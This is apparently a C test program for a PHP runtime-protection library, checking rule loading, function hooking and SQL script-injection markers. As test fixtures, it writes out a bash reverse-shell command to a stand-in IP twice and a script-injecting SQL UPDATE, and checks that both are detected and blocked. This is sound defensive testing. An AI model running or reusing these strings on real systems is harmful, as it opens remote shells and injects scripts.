/* A host written against ovra.h alone, making the calls the header's opening
 * lists in their order: the installed files it would watch, loading, hooking
 * what the rules name, a request start, one hooked call (arguments, argument
 * tests, call trail, verdict, action, and the same through the one judging
 * call), the request end and the release; then
 * the markers and the SQL classifier. So the host header stays complete and
 * valid C on its own. Prints one line per failed check and "N passed, N
 * failed".
 *
 * OVRA_TEST_OPTIONS names the options directories made by make_options.cmake
 * (its "file" directory is loaded); the loading part needs root (see
 * options_mount.h) and is skipped without it. */
#define _GNU_SOURCE

#include <errno.h>
#include <sched.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <unistd.h>

#include "ovra.h"

#include "options_mount.h"

#include "check.h"

static int ends_with(const char* text, const char* suffix) {
  size_t n = strlen(text);
  size_t m = strlen(suffix);
  return n >= m && strcmp(text + n - m, suffix) == 0;
}

/* The files a host stats to know when to reload: under the options directory,
 * the image pairs among them, and a NULL end. */
static void test_installed_files(void) {
  size_t count = 0;
  int under_options = 1;
  int main_rules = 0;
  int script_list = 0;
  const char* path;
  while ((path = ovra_installed_file(count)) != NULL && count < 64) {
    if (strncmp(path, OPTIONS_DIR "/", sizeof OPTIONS_DIR) != 0) under_options = 0;
    if (strcmp(path, OPTIONS_DIR "/.rules") == 0) main_rules = 1;
    if (ends_with(path, "/autorules.slist")) script_list = 1;
    ++count;
  }
  check(count == 8, "eight installed files, then NULL");
  check(under_options, "every installed file is under the options directory");
  check(main_rules && script_list, "the main image and the script list are watched");
}

static char system_code[4];
static int hooked;

static void hook_one(const char* name, const void* value, int in_checks, int in_writeloggers,
                     const OvraDbRuleSet* rule_set) {
  (void)in_checks;
  (void)in_writeloggers;
  (void)rule_set;
  ++hooked;
  if (strcmp(name, "system") == 0 && value != NULL) memcpy(system_code, value, 3);
}

static void test_worker(const char* options) {
  char dir[600];
  char attack[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
  const char* script = "/var/www/site/index.php";
  GlobalCopyOptions load = {NULL, ovra_tenant_of("-1")};
  CheckResult verdict;
  char letter;
  const char* trail;
  int action;

  snprintf(dir, sizeof dir, "%s/file", options);
  check(use_options_dir(dir), "options directory mounted");
  check(load.tenant == NULL, "\"-1\" names no tenant");
  check(ovra_make_global_copy(&load) == OVRA_COPY_OK, "the worker loads its rules");
  check(ovra_check_chain_ready() == 1, "rules to judge by");
  check(ovra_get_database_version() == OVRA_MODE_IMAGE, "an image, not a database");
  check(ovra_get_current_db_sig() != 0, "the loaded rules have a signature");

  ovra_func_foreach(hook_one);
  check(hooked > 0 && system_code[0] != '\0', "system() is among the hooked functions");
  ovra_queue_buffer_init(0);

  ovra_set_cur_php_fname(script, NULL, 1);
  ovra_check_chain_rinit(&verdict, 0, 0, 0, script);
  check(verdict.detected == 0, "the start of a request for index.php has no verdict");

  ovra_free_func_params_new();
  check(ovra_add_func_param_new(attack, sizeof attack - 1) == 0, "the argument is stored");
  letter = system_code[0];
  ovra_param_check(&letter, NULL, ovra_get_params_flags(system_code));
  ovra_queue_buffer_add(letter);
  trail = ovra_queue_buffer_string();
  check(trail != NULL && (trail[0] | 0x20) == (system_code[0] | 0x20) && trail[1] == '|',
        "the call is the newest entry of the call trail");
  ovra_check_chain(NULL, &verdict, 0, "system", attack, sizeof attack - 1, 0, 0);
  check(verdict.detected == 1 && verdict.rule_id == 1001 &&
            verdict.recognizer == OVRA_RECOGNIZER_COMMON && verdict.block_mode == OVRA_BLOCK,
        "a reverse shell gets a blocking verdict of rule 1001");
  action = ovra_rule_action(verdict.rule_id);
  check(action >= OVRA_ACTION_LOG && action <= OVRA_ACTION_NO_ACTION && ovra_action_name(action),
        "the rule's action is a named action");
  check(ovra_result_action(&verdict, action) == action, "a common verdict carries its action");

  /* The same request start and call through the one judging call. */
  {
    static const char shell[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
    OvraArg args[1];
    OvraCall call;
    OvraJudgement judgement;
    memset(&call, 0, sizeof call);
    call.flags = OVRA_CALL_REQUEST_START;
    call.script = script;
    check(ovra_judge_call(&call, &judgement) == OVRA_JUDGE_OK && judgement.action == OVRA_JUDGED_NONE,
          "the judged start of a request for index.php carries no action");
    args[0].data = shell;
    args[0].length = sizeof shell - 1;
    memset(&call, 0, sizeof call);
    call.function = "system";
    call.hook_code = system_code;
    call.args = args;
    call.arg_count = 1;
    call.script = script;
    check(ovra_judge_call(&call, &judgement) == OVRA_JUDGE_OK && judgement.action == OVRA_JUDGED_BLOCK &&
              judgement.rule_id == 1001 && judgement.unjudged == OVRA_UNJUDGED_NO,
          "the judged reverse shell is refused by rule 1001");
  }

  ovra_free_queue();
  ovra_set_cur_php_fname(NULL, NULL, 1);
  ovra_free_global_copy();
  check(ovra_check_chain_ready() == 0, "nothing to judge by after the release");
}

static void test_markers(void) {
  const char update[] = "UPDATE wp_posts SET post_content='<script>x</script>'";
  const char select[] = "SELECT 1";
  MarkerMatch match;
  MarkersInfo info;
  check(ovra_db_markers_startup(NULL) == OVRA_MARKERS_NO_FILE, "startup without a file");
  ovra_db_markers_info(&info);
  check(info.source == OVRA_MARKERS_SOURCE_BUILTIN && info.literal_count > 0,
        "the built-in markers are in force");
  check(ovra_sql_is_write(update, sizeof update - 1) == 1, "an UPDATE is a write");
  check(ovra_sql_is_write(select, sizeof select - 1) == 0, "a SELECT is not");
  check(ovra_sql_find_marker(update, sizeof update - 1, &match) == 1 &&
            strncmp(update + match.position, "<script", 7) == 0,
        "the marker is found where it is");
  check(ovra_sql_has_marker(select, sizeof select - 1) == 0, "no marker in a plain SELECT");
  check(ovra_db_markers_status_str(OVRA_MARKERS_OK) != NULL, "statuses have a text");
  ovra_db_markers_shutdown();
}

int main(void) {
  const char* base = getenv("OVRA_TEST_TMP");
  const char* options = getenv("OVRA_TEST_OPTIONS");
  char cmd[600];
  if (base == NULL || *base == '\0') base = "/tmp";
  mkdir(base, 0700);
  snprintf(scratch, sizeof scratch, "%s/host_header.XXXXXX", base);
  if (mkdtemp(scratch) == NULL) {
    perror("mkdtemp");
    return 1;
  }
  check(strcmp(ovra_version(), OVRA_VERSION_STRING) == 0, "the library is the header's version");
  test_installed_files();
  if (options != NULL && *options != '\0') {
    if (geteuid() == 0) {
      test_worker(options);
      drop_options_dir();
    } else {
      printf("skipped: loading from the options directory needs root (a private mount namespace)\n");
    }
  } else {
    check(0, "OVRA_TEST_OPTIONS names the options directories");
  }
  test_markers();
  snprintf(cmd, sizeof cmd, "rm -rf '%s'", scratch);
  if (system(cmd) != 0) printf("could not remove %s\n", scratch);
  printf("%d passed, %d failed\n", passed, failed);
  return failed == 0 ? 0 : 1;
}
